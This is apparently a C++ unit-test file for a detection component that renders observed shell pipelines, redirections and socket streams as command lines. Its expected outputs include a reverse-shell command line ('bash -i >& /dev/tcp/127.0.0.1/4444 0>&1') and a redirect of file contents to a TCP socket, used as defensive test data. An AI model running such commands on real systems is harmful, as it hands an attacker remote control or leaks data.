// Shell command-line rendering: pipes, redirections, sockets, the reverse
// shell, unknown and missing commands, and truncation at the buffer's end.

#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "detect/behaviour/shell_render.h"

namespace {

constexpr ULONG64 kShell = 100;

ShellMember Command(const std::u16string &line, ULONG64 pid = 1)
{
    ShellMember m;
    m.TargetProcessId = pid;
    m.HasCommandLine = true;
    m.CommandLine = line;
    return m;
}

ShellMember WithStream(ShellMember m, ULONG stream, const std::u16string &path, const std::u16string &address = u"",
                       const std::u16string &port = u"")
{
    m.Path[stream] = path;
    m.Address[stream] = address;
    m.Port[stream] = port;
    return m;
}

ShellMember Socket(ShellMember m, const std::u16string &kind, const std::u16string &address, const std::u16string &port)
{
    for (ULONG s = 0; s < 3; ++s) {
        m = WithStream(m, s, kind, address, port);
    }
    return m;
}

std::u16string Render(const std::vector<ShellMember> &members, bool truncated = false,
                      USHORT capacity = SHELL_RENDER_CAPACITY, NTSTATUS *status = nullptr)
{
    std::vector<WCHAR> buffer(capacity);
    UNICODE_STRING out{0, static_cast<USHORT>(capacity * sizeof(WCHAR)), buffer.data()};
    std::vector<const ShellMember *> pointers;
    for (const ShellMember &m : members) {
        pointers.push_back(&m);
    }
    const NTSTATUS result =
        RenderShellPipeline(&out, pointers.data(), static_cast<ULONG>(pointers.size()), kShell, truncated);
    if (status != nullptr) {
        *status = result;
    }
    return std::u16string(out.Buffer, out.Length / sizeof(WCHAR));
}

std::string Narrow(const std::u16string &text) { return std::string(text.begin(), text.end()); }

struct RenderCase {
    const char *Name;
    std::vector<ShellMember> Members;
    std::u16string Expected;
};

ShellMember Appending(ShellMember m, ULONG flags)
{
    m.AppendFlags = flags;
    return m;
}

ShellMember StderrPiped(ShellMember m)
{
    m.StderrMode = 0x1000 | 0x1B6;
    return m;
}

TEST(ShellRenderTest, RendersPipelinesAndRedirections)
{
    const std::vector<RenderCase> cases = {
        {"pipe", {Command(u"cat f"), Command(u"grep x", 2)}, u"cat f | grep x"},
        {"append stdout",
         {Command(u"cat f"),
          Appending(WithStream(Command(u"grep x", 2), SHELL_STDOUT, u"/tmp/o"), SHELL_APPEND_STDOUT)},
         u"cat f | grep x >> /tmp/o"},
        {"stdin from", {WithStream(Command(u"wc -l"), SHELL_STDIN, u"/etc/hosts")}, u"wc -l < /etc/hosts"},
        {"stderr to and append",
         {WithStream(Command(u"a"), SHELL_STDERR, u"/e"),
          Appending(WithStream(Command(u"b", 2), SHELL_STDERR, u"/e2"), SHELL_APPEND_STDERR)},
         u"a 2> /e | b 2>> /e2"},
        {"stdout and stderr one file",
         {WithStream(WithStream(Command(u"make"), SHELL_STDOUT, u"/log"), SHELL_STDERR, u"/log")},
         u"make > /log 2>&1"},
        {"only stderr append keeps >",
         {Appending(WithStream(WithStream(Command(u"make"), SHELL_STDOUT, u"/log"), SHELL_STDERR, u"/log"),
                    SHELL_APPEND_STDERR)},
         u"make > /log 2>&1"},
        {"both append",
         {Appending(WithStream(WithStream(Command(u"make"), SHELL_STDOUT, u"/log"), SHELL_STDERR, u"/log"),
                    SHELL_APPEND_STDOUT | SHELL_APPEND_STDERR)},
         u"make >> /log 2>&1"},
        {"stdin and stdout one file",
         {WithStream(WithStream(Command(u"cat"), SHELL_STDIN, u"/dev/tty"), SHELL_STDOUT, u"/dev/tty")},
         u"cat <> /dev/tty 1>&0"},
        {"stdin and stderr one file, stdout elsewhere",
         {WithStream(WithStream(WithStream(Command(u"cat"), SHELL_STDIN, u"/f"), SHELL_STDERR, u"/f"), SHELL_STDOUT,
                     u"/o")},
         u"cat <> /f 2>&0 > /o"},
        {"stdin, stdout, stderr all separate",
         {WithStream(WithStream(WithStream(Command(u"x"), SHELL_STDIN, u"/i"), SHELL_STDOUT, u"/o"), SHELL_STDERR,
                     u"/e")},
         u"x < /i > /o 2> /e"},
        {"stderr into the pipe", {StderrPiped(Command(u"ls nope")), Command(u"wc -l", 2)}, u"ls nope 2>&1 | wc -l"},
        {"stdout to tcp socket",
         {WithStream(Command(u"cat f"), SHELL_STDOUT, u"/TCP", u"10.0.0.1", u"80")},
         u"cat f > /dev/tcp/10.0.0.1/80"},
        {"stdin from udp socket",
         {WithStream(Command(u"nc"), SHELL_STDIN, u"/UDP", u"10.0.0.2", u"53")},
         u"nc < /dev/udp/10.0.0.2/53"},
        {"reverse shell",
         {Socket(Command(u"bash -i"), u"/TCP", u"127.0.0.1", u"4444")},
         u"bash -i >& /dev/tcp/127.0.0.1/4444 0>&1"},
        {"shell itself is unknown", {Command(u"ignored", kShell), Command(u"grep x", 2)}, u"(unknown) | grep x"},
        {"missing command line stops", {Command(u"cat f"), ShellMember{}}, u"cat f | (truncated)"},
    };
    for (const RenderCase &c : cases) {
        EXPECT_EQ(Narrow(Render(c.Members)), Narrow(c.Expected)) << c.Name;
    }
}

TEST(ShellRenderTest, BadSocketKindFailsTheMember)
{
    NTSTATUS status = STATUS_SUCCESS;
    const auto text = Render({WithStream(Command(u"cat f"), SHELL_STDOUT, u"/RAW", u"1.2.3.4", u"9")}, false,
                             SHELL_RENDER_CAPACITY, &status);
    EXPECT_EQ(status, STATUS_INTERNAL_ERROR);
    EXPECT_EQ(Narrow(text), "cat f > (truncated)");
    const auto reverse =
        Render({Socket(Command(u"sh"), u"/RAW", u"1.2.3.4", u"9")}, false, SHELL_RENDER_CAPACITY, &status);
    EXPECT_EQ(status, STATUS_INTERNAL_ERROR);
    EXPECT_EQ(Narrow(reverse), "sh (truncated)");
}

TEST(ShellRenderTest, TruncatedPipelineKeepsItsLastPipeOut)
{
    // A pipeline marked truncated renders its last member with the pipe, which
    // the mark then replaces.
    EXPECT_EQ(Narrow(Render({Command(u"a"), Command(u"b", 2)}, true)), "a | b | (truncated)");
}

TEST(ShellRenderTest, CommandLineFillingTheBufferEndsWithTheMark)
{
    // The reconstructor marks such a pipeline truncated: its running length
    // passed the buffer.
    const std::u16string line(SHELL_RENDER_CAPACITY, u'a');
    NTSTATUS status = STATUS_SUCCESS;
    const auto text = Render({Command(line)}, true, SHELL_RENDER_CAPACITY, &status);
    EXPECT_EQ(status, STATUS_BUFFER_TOO_SMALL);
    ASSERT_EQ(text.size(), SHELL_RENDER_CAPACITY);
    EXPECT_EQ(Narrow(text.substr(text.size() - 12)), " (truncated)");
    EXPECT_EQ(text.substr(0, SHELL_RENDER_CAPACITY - 12), line.substr(0, SHELL_RENDER_CAPACITY - 12));

    // A longer one fails its member; a cut that leaves a blank at the end
    // drops it before the mark.
    std::u16string spaced(SHELL_RENDER_CAPACITY + 4, u'b');
    spaced[SHELL_RENDER_CAPACITY - 13] = u' ';
    const auto trimmed = Render({Command(spaced)}, false, SHELL_RENDER_CAPACITY, &status);
    EXPECT_EQ(status, STATUS_BUFFER_TOO_SMALL);
    EXPECT_EQ(trimmed.size(), SHELL_RENDER_CAPACITY - 1u);
    EXPECT_EQ(Narrow(trimmed.substr(trimmed.size() - 13)), "b (truncated)");
}

} // namespace
